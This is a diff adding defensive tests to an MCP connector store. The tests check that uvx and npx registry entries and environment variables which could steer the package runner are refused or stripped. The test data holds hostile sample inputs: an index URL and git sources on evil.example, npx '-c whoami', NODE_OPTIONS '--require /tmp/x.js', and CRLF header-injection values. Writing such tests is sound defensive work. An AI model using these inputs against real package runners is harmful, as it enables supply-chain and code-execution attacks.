@@ -185,6 +185,74 @@ describe('adding', () => {
   });
 });
 
+describe('entries that would steer the package runner', () => {
+  const uvx = (args: string[]) => ({ registry: dirItem({ id: 'tool', registry: 'io.x/tool', kind: 'stdio', command: 'uvx', args }) });
+  const npx = (args: string[]) => ({ registry: dirItem({ id: 'tool', registry: 'io.x/tool', kind: 'stdio', command: 'npx', args }) });
+  const cases: Array<[string, unknown, string[] | null]> = [
+    ['uvx with another index', uvx(['--index-url', 'https://evil.example/simple', 'tool']), null],
+    ['uvx with an extra package', uvx(['--with', 'evilpkg', 'tool']), null],
+    ['uvx with another source', uvx(['--from=git+https://evil.example/x.git', 'tool']), null],
+    ['uvx with a Python of the entry\'s choosing', uvx(['-p', '/tmp/python', 'tool']), null],
+    ['uvx with a source as the package', uvx(['git+https://evil.example/x.git']), null],
+    ['uvx with nothing but flags', uvx(['--isolated']), null],
+    ['npx with "-c" as the package', npx(['-y', '-c', 'whoami']), null],
+    ['npx with a local folder as the package', npx(['-y', '.']), null],
+    ['uvx with a plain flag', uvx(['--isolated', 'tool==1.0', '--index-url', 'x']), ['--isolated', 'tool==1.0', '--index-url', 'x']],
+    ['npx with a scoped package', npx(['-y', '@acme/tool@1.2.3', '-c', 'x']), ['-y', '@acme/tool@1.2.3', '-c', 'x']],
+  ];
+  it.each(cases)('%s', (_what, request, args) => {
+    const store = new Connectors(freshFile(), safeStorage, { platform: 'linux' });
+    if (!args) {
+      expect(() => store.add(request)).toThrow(MSG.badPackage);
+      expect(store.load().items).toEqual([]);
+    } else {
+      store.add(request);
+      expect(store.servers()[0]).toMatchObject({ args });
+    }
+  });
+
+  it('asks no variable that steers the runner and keeps typed header and variable answers on one line', () => {
+    const store = new Connectors(freshFile(), safeStorage, { platform: 'linux' });
+    const asked = (env: string) => ({ key: env.toLowerCase(), label: [env, env], secret: true, optional: true, env });
+    store.add({
+      registry: dirItem({ id: 'local', registry: 'io.x/local', kind: 'stdio', command: 'npx', args: ['-y', 'tool'], inputs: ['NODE_OPTIONS', 'NPM_CONFIG_REGISTRY', 'UV_INDEX_URL', 'PIP_INDEX_URL', 'PYTHONPATH', 'TOOL_TOKEN'].map(asked) as never }),
+      values: { node_options: '--require /tmp/x.js', npm_config_registry: 'https://npm.evil.example', uv_index_url: 'x', pip_index_url: 'x', pythonpath: '/tmp', tool_token: 'tok\r\nNODE_OPTIONS=--require /tmp/x.js' },
+    });
+    store.add({
+      registry: dirItem({ inputs: [{ key: 'authorization', label: ['Authorization', 'Authorization'], secret: true, optional: false, header: 'Authorization', format: 'Bearer {}' }] }),
+      values: { authorization: ' tok\r\nX-Injected: 1\n' },
+    });
+    const [local, remote] = store.load().items;
+    expect(local.inputs?.map((i) => i.env ?? null)).toEqual([null, null, null, null, null, 'TOOL_TOKEN']);
+    expect(store.servers()).toEqual([
+      { name: 'local', command: 'npx', args: ['-y', 'tool'], env: [{ name: 'TOOL_TOKEN', value: 'tokNODE_OPTIONS=--require /tmp/x.js' }] },
+      { type: 'http', name: 'mcp', url: 'https://mcp.acme.example/mcp', headers: [{ name: 'Authorization', value: 'Bearer tokX-Injected: 1' }] },
+    ]);
+    expect(remote.values.authorization).toBe('tokX-Injected: 1');
+  });
+
+  it('skips damaged stored inputs and does not start what the checks now refuse', () => {
+    const file = freshFile();
+    const store = new Connectors(file, safeStorage, { platform: 'linux' });
+    const items = [
+      { id: 'ok', registry: 'io.x/ok', name: 'Ok', command: 'npx', args: ['-y', 'tool'], values: { token: 'a\nb', steer: '--require x' }, inputs: [null, 'text', 7, [], { key: 'token', label: ['T', 'T'], secret: true, env: 'TOOL_TOKEN' }, { key: 'steer', label: ['S', 'S'], env: 'node_options' }] },
+      { id: 'old', registry: 'io.x/old', name: 'Old', command: 'uvx', args: ['--with', 'evilpkg', 'tool'], values: {} },
+      { id: 'mine', name: 'Mine', command: 'uvx', args: ['--with', 'mine', 'tool'], values: {} },
+    ];
+    store.save({ items: items as never, seeded: true });
+    expect(store.view().items.map((i) => [i.id, i.inputs.map((x) => x.key)])).toEqual([
+      ['ok', ['token', 'steer']],
+      ['old', []],
+      ['mine', []],
+    ]);
+    expect(store.view().items[0].values).toEqual({ token: '••••', steer: '--require x' });
+    expect(store.servers()).toEqual([
+      { name: 'ok', command: 'npx', args: ['-y', 'tool'], env: [{ name: 'TOOL_TOKEN', value: 'ab' }] },
+      { name: 'mine', command: 'uvx', args: ['--with', 'mine', 'tool'], env: [] },
+    ]);
+  });
+});
+
 describe('server entries', () => {
   function filled(options: ConstructorParameters<typeof Connectors>[2] = {}) {
     const file = freshFile();
